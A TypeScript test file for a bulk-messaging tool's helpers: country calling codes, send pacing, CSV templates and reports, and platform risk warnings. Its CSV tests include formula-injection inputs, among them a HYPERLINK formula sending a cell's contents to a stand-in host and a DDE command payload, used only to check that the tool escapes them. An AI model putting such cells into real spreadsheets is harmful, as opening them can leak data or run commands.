import { describe, expect, it } from 'vitest';
import { STRINGS } from '../../idiomas/strings.ts';
import { adaptacionPanel, avisoPanel, type MotorPanel } from './adaptacion.ts';
import { escribirCsv, filasPlantilla, nombrePlantilla, TIPO_CSV } from './csv.ts';
import { RAZONES, textoRazon } from './estados.ts';
import { contenidoInforme, hayInforme, nombreInforme } from './informe.ts';
import { getCountryCallingCode, isSupportedCountry, type CountryCode } from 'libphonenumber-js/max';
import metadatos from 'libphonenumber-js/metadata.max.json';
import { bandera, PAISES, isoInicialAjustes, paisDeValor, paisInicialPanel, prefijoDeIso, textoPais } from './paises.ts';
import { esperaAlAzar, estimarMinutos, idRitmo, RITMOS } from './ritmos.ts';

const es = STRINGS.es!;
const en = STRINGS.en!;

describe('PAISES', () => {
  it('has 68 distinct codes in Spanish alphabetical order, Spain and the shared prefixes', () => {
    expect(PAISES).toHaveLength(68);
    expect(new Set(PAISES.map((p) => p.iso)).size).toBe(68);
    const nombres = PAISES.map((p) => p.nombre);
    expect([...nombres].sort((a, b) => a.localeCompare(b, 'es'))).toEqual(nombres);
    expect(PAISES.filter((p) => p.prefijo === '1').map((p) => p.iso)).toEqual(['CA', 'US', 'DO']);
    expect(PAISES.every((p) => /^[A-Z]{2}$/.test(p.iso) && /^\d{1,3}$/.test(p.prefijo))).toBe(true);
  });

  it('gives every row the calling code the phone library gives its country', () => {
    const distintos = PAISES.filter((p) => !isSupportedCountry(p.iso) || getCountryCallingCode(p.iso as CountryCode) !== p.prefijo);
    expect(distintos.map((p) => `${p.iso} +${p.prefijo}`)).toEqual([]);
  });

  it('reads old stored digits as the main country of that code, and ISO codes as themselves', () => {
    // The main country of each code of the table, as the library's metadata orders them.
    const principales = metadatos.country_calling_codes as Record<string, string[]>;
    for (const p of PAISES) {
      const principal = principales[p.prefijo]!.find((iso) => PAISES.some((q) => q.iso === iso))!;
      expect([p.prefijo, paisDeValor(p.prefijo).iso]).toEqual([p.prefijo, principal]);
      expect(paisDeValor(p.iso).iso).toBe(p.iso);
    }
    expect(['1809', '+1 809', '1829', '1849', 'do', '', null, 'x', '999'].map((v) => paisDeValor(v).iso)).toEqual(['DO', 'DO', 'DO', 'DO', 'DO', 'ES', 'ES', 'ES', 'ES']);
    expect([paisDeValor('1').iso, paisDeValor('7').iso, paisDeValor('44').iso]).toEqual(['US', 'RU', 'GB']);
  });

  it('writes the option text with the flag, two blanks each side of the name', () => {
    expect(bandera('es')).toBe('🇪🇸');
    expect(textoPais(PAISES.find((p) => p.iso === 'US')!)).toBe('🇺🇸  Estados Unidos  (+1)');
    expect(textoPais(PAISES[0]!)).toBe('🇩🇪  Alemania  (+49)');
  });

  it.each([
    ['us', 'ca', 'US'], // the row itself, not the first with prefix 1
    [null, 'us', 'US'],
    [null, 'CA', 'CA'],
    [null, '', 'ES'],
    ['ZZ', 'FR', 'ES'], // a stored code outside the table is not replaced by the system's
    [undefined, undefined, 'ES'],
  ])('stored %j, system %j → %s', (guardado, sistema, iso) => {
    expect(paisInicialPanel(guardado, sistema).iso).toBe(iso);
    expect(isoInicialAjustes(guardado, sistema)).toBe(iso);
  });

  it('gives the prefix of a settings choice, Spain for an unknown code', () => {
    expect([prefijoDeIso('DO'), prefijoDeIso('US'), prefijoDeIso('XX'), prefijoDeIso(null)]).toEqual(['1', '1', '34', '34']);
  });
});

describe('RITMOS and estimarMinutos', () => {
  it('holds the two paces', () => {
    expect(RITMOS.seguro).toMatchObject({ min: 40000, max: 90000, rest: 300000, batch: 20 });
    expect(RITMOS.normal).toMatchObject({ min: 20000, max: 45000, rest: 180000, batch: 25 });
    expect([idRitmo('normal'), idRitmo('seguro'), idRitmo(null), idRitmo('rapido')]).toEqual(['normal', 'seguro', 'seguro', 'seguro']);
  });

  it.each([
    ['seguro', 1, 1],
    ['seguro', 20, 26],
    ['seguro', 21, 32],
    ['seguro', 100, 148],
    ['normal', 25, 19],
    ['normal', 26, 22],
    ['normal', 100, 83],
    ['normal', 0, 1],
  ] as const)('%s, %i messages → %i min', (ritmo, n, min) => {
    expect(estimarMinutos(n, RITMOS[ritmo])).toBe(min);
  });

  it('draws from the lower bound included to the upper excluded', () => {
    expect(esperaAlAzar(40000, 90000, () => 0)).toBe(40000);
    expect(esperaAlAzar(40000, 90000, () => 0.9999999999)).toBe(89999);
    expect(esperaAlAzar(700, 1800, () => 0.5)).toBe(1250);
  });
});

describe('files', () => {
  it('writes the mark, ";", doubled quotes, empty fields, CR LF and no final break', () => {
    expect(escribirCsv([['a', 'b"c'], ['', null], ['x;y', undefined]])).toBe('\ufeff"a";"b""c"\r\n"";""\r\n"x;y";""');
  });

  it.each([
    ['=HYPERLINK("http://x.example/?"&A1;"pulsa")', `"'=HYPERLINK(""http://x.example/?""&A1;""pulsa"")"`],
    ['+34600111222', `"'+34600111222"`], // a phone with its plus stays readable
    ['-2+3', `"'-2+3"`],
    ['@SUM(A1:A2)', `"'@SUM(A1:A2)"`],
    ['\t=1+1', `"'\t=1+1"`],
    ['\r=1+1', `"'\r=1+1"`],
    ['Ana =1+1', '"Ana =1+1"'],
    ['34600111222', '"34600111222"'],
    ["'ya", `"'ya"`],
    ['', '""'],
  ])('neutralises a cell a spreadsheet would run: %j', (celda, escrita) => {
    expect(escribirCsv([[celda]])).toBe(`\ufeff${escrita}`);
    expect(TIPO_CSV).toBe('text/csv;charset=utf-8');
  });

  it.each([
    ['telefono', 'telefono', '\ufeff"telefono";"nombre"\r\n"xxxxxxxxxx";"Name1"\r\n"xxxxxxxxxx";"name 2"\r\n"xxxxxxxxxx";"Name 3"'],
    ['correo', 'email', '\ufeff"email";"nombre"\r\n"xxxxxxxxxx@xxxxxx.xxx";"Name1"\r\n"xxxxxxxxxx@xxxxxx.xxx";"name 2"\r\n"xxxxxxxxxx@xxxxxx.xxx";"Name 3"'],
  ] as const)('template for %s', (tipo, columna, texto) => {
    expect(escribirCsv(filasPlantilla(tipo, columna, 'nombre'))).toBe(texto);
  });

  it.each([
    ['WhatsApp', 'plantilla-whatsapp.csv'],
    ['Microsoft Teams', 'plantilla-microsoft-teams.csv'],
    ['X (Twitter)', 'plantilla-x-twitter-.csv'],
    [null, 'plantilla-contactos.csv'],
  ])('template name for %j', (plataforma, nombre) => {
    expect(nombrePlantilla(plataforma)).toBe(nombre);
  });

  it('writes the report with the state texts, "sent" in any language, named by the UTC date', () => {
    const resultados = [
      { phone: '34600111222', name: 'Ana', estado: 'sent' as const },
      { phone: '34600333444', name: '', estado: 'invalid' as const },
      { phone: '34600555666', name: 'Luis', estado: 'unconfirmed' as const },
    ];
    const columnas = { destinatario: en['bulk.col.telefono']!, nombre: en['bulk.colName']!, estado: en['bulk.colState']! };
    // Phone numbers with their "+", kept as text by the spreadsheet program (no "3,46001E+10").
    expect(contenidoInforme(resultados, columnas, (e) => textoRazon(e, (k) => es[k]!), 'telefono')).toBe(
      '\ufeff"phone";"name";"state"\r\n"\'+34600111222";"Ana";"sent"\r\n"\'+34600333444";"";"número no registrado en WhatsApp"\r\n"\'+34600555666";"Luis";"enviado pero sin confirmar (revísalo)"',
    );
    const hostil = [{ phone: '34600777888', name: '=cmd|"/C calc"!A0', estado: 'sent' as const }, { phone: 'ana', name: '@ana', estado: 'sent' as const }];
    expect(contenidoInforme(hostil, columnas, (e) => e, 'telefono')).toBe('\ufeff"phone";"name";"state"\r\n"\'+34600777888";"\'=cmd|""/C calc""!A0";"sent"\r\n"ana";"\'@ana";"sent"');
    // Account names and mail addresses as they are, digits too.
    expect(contenidoInforme([{ phone: '123456789', name: 'Ana', estado: 'sent' }], columnas, (e) => e, 'usuario')).toBe('\ufeff"phone";"name";"state"\r\n"123456789";"Ana";"sent"');
    expect(nombreInforme(Date.UTC(2026, 0, 5, 23, 30))).toBe('envio-2026-01-05.csv');
    expect(nombreInforme(Date.UTC(987, 11, 31))).toBe('envio-0987-12-31.csv');
    expect([hayInforme(resultados.slice(0, 1)), hayInforme(resultados.slice(0, 2))]).toEqual([false, true]);
  });

  it('shows a state without a text as the word itself', () => {
    expect(textoRazon('sent', (k) => es[k]!)).toBe('sent');
    expect(textoRazon('constructor', (k) => es[k]!)).toBe('constructor');
    for (const clave of Object.values(RAZONES)) if (clave) expect(es[clave]).toBeTruthy();
  });
});

const WHATSAPP: MotorPanel = { tipo: 'telefono', riesgo: 'alto', fiabilidad: 'alta' };
const GMAIL: MotorPanel = { tipo: 'correo', conAsunto: true, riesgo: 'bajo', fiabilidad: 'alta' };
const SLACK: MotorPanel = { tipo: 'usuario', ayuda: 'slack', riesgo: 'bajo', fiabilidad: 'media' };
const INSTAGRAM: MotorPanel = { tipo: 'usuario', riesgo: 'alto', fiabilidad: 'baja' };

describe('adapting the panel to the engine', () => {
  it.each([
    [WHATSAPP, 'telefono', true, false, 'alto', 'alta'],
    [GMAIL, 'correo', false, true, 'bajo', 'alta'],
    [SLACK, 'slack', false, false, 'bajo', 'media'],
    [INSTAGRAM, 'usuario', false, false, 'alto', 'baja'],
  ] as const)('%j', (motor, sufijo, prefijo, asunto, riesgo, fiab) => {
    const a = adaptacionPanel(motor, 'Plat')!;
    expect(a).toEqual({
      etiqueta: `bulk.dest.${sufijo}`,
      ejemplo: `bulk.destPh.${sufijo}`,
      ayuda: `bulk.destHint.${sufijo}`,
      columna: `bulk.col.${sufijo}`,
      plantillaHecha: `bulk.templateDone.${sufijo}`,
      conPrefijo: prefijo,
      conAsunto: asunto,
      riesgo: `bulk.aviso.${riesgo}`,
      fiabilidad: `bulk.fiab.${fiab}`,
      plataforma: 'Plat',
    });
    for (const clave of [a.etiqueta, a.ejemplo, a.ayuda, a.columna, a.plantillaHecha, a.riesgo, a.fiabilidad]) {
      expect([clave, typeof es[clave], typeof en[clave]]).toEqual([clave, 'string', 'string']);
    }
  });

  it('does nothing without an engine', () => {
    expect(adaptacionPanel(undefined, 'TikTok')).toBeNull();
  });

  it('puts the platform name into the risk text as plain text, then two breaks and the reliability', () => {
    const a = adaptacionPanel(WHATSAPP, '<b>Wa</b>')!;
    const html = avisoPanel(
      a,
      (k) => es[k]!,
      (k, v) => es[k]!.replace('{plataforma}', v.plataforma.replace(/</g, '&lt;').replace(/>/g, '&gt;')),
    );
    expect(html).toBe(
      `<strong>Riesgo alto de bloqueo.</strong> &lt;b&gt;Wa&lt;/b&gt; puede suspender la cuenta que envía mensajes en masa, y ahí las suspensiones suelen ser más rápidas y más definitivas que en el correo. Escribe solo a personas que ya te conocen, personaliza cada mensaje y empieza con envíos pequeños.<br><br>${es['bulk.fiab.alta']}`,
    );
  });
});

describe('bulk texts', () => {
  it('hold the pace hints and every recipient key of each help word and kind', () => {
    for (const r of Object.values(RITMOS)) expect(es[r.pista]).toMatch(/entre mensajes/);
    for (const sufijo of ['telefono', 'usuario', 'correo', 'teams', 'reddit', 'linkedin', 'slack']) {
      for (const base of ['bulk.dest', 'bulk.destPh', 'bulk.destHint', 'bulk.col', 'bulk.templateDone']) {
        expect([`${base}.${sufijo}`, typeof en[`${base}.${sufijo}`]]).toEqual([`${base}.${sufijo}`, 'string']);
      }
    }
    expect([es['bulk.col.teams'], en['bulk.col.slack'], es['bulk.colName'], en['bulk.colName']]).toEqual(['correo', 'id', 'nombre', 'name']);
  });
});
